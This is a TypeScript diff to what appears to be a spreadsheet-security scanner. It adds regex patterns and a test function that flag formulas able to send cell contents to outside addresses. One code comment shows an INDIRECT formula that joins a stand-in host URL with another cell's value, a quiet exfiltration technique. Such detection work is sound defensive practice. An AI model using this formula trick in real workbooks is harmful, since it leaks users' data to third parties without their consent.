@@ -33,11 +33,37 @@ const LITERALS = new RegExp(`${STRING_LITERAL}|(?<=\\|)${QUOTED_SHEET}`, 'g');
 const WEB_ADDRESS = /^"\s*https?:/i;
 /** 'a|b'! */
 const SHEET_WITH_BAR = /'[^'|[\]]*\|[^'[\]]*'!/g;
+/** INDIRECT(B1): what B1 holds may be "'https://a.example/"&A2&"'#名单.A1", which LibreOffice fetches without a question. */
+const BUILT_REFERENCE = /(?<!\p{L})INDIRECT\s*\((?!\s*""\s*[,;)])/iu;
 const LIVE = [LIVE_FUNCTION, BUILT_LINK, OTHER_WORKBOOK, PROGRAM_LINK];
+/** A reference to a fixed place in another workbook takes no text along. */
+const TELLING = [LIVE_FUNCTION, BUILT_LINK, PROGRAM_LINK];
 const NAMES = new RegExp(String.raw`[\p{L}_\\]${NAME_CHARACTER}*`, 'gu');
 
+/** Without one of these no formula makes an address out of a name. */
+const JOINS_TEXTS =
+  /&|(?<!\p{L})(?:CONCAT(?:ENATE)?|TEXT(?:JOIN)?|SUBSTITUTE|REPLACEB?|REGEX(?:REPLACE)?)\s*\(/iu;
+
+export function joinsTexts(formula: string): boolean {
+  return JOINS_TEXTS.test(formula);
+}
+
+type FormulaTest = (formula: string) => boolean;
+
 /** Answers whether a formula loads or starts something, itself or through a defined name. */
-export function liveFormulaTest(names: readonly FormulaName[]): (formula: string) => boolean {
+export function liveFormulaTest(names: readonly FormulaName[]): FormulaTest {
+  return formulaTest(names, LIVE);
+}
+
+/**
+ * Answers whether a formula can send out what stands in other cells, itself or through a defined name. `withReferences`
+ * counts those, too, that look up a cell whose name is put together, as lists that depend on each other do.
+ */
+export function tellingFormulaTest(names: readonly FormulaName[], withReferences: boolean): FormulaTest {
+  return formulaTest(names, withReferences ? [...TELLING, BUILT_REFERENCE] : TELLING);
+}
+
+function formulaTest(names: readonly FormulaName[], patterns: readonly RegExp[]): FormulaTest {
   const live = new Set<string>();
   const plainOf = (formula: string): string =>
     formula
@@ -48,7 +74,7 @@ export function liveFormulaTest(names: readonly FormulaName[]): (formula: string
     if (!SUSPECT.test(formula)) return false;
     if (FAR_ADDRESS.test(formula)) return true;
     const plain = plainOf(formula);
-    return LIVE.some((pattern) => pattern.test(plain));
+    return patterns.some((pattern) => pattern.test(plain));
   };
   const usersOf = new Map<string, string[]>();
   for (const { name, formula } of names) {
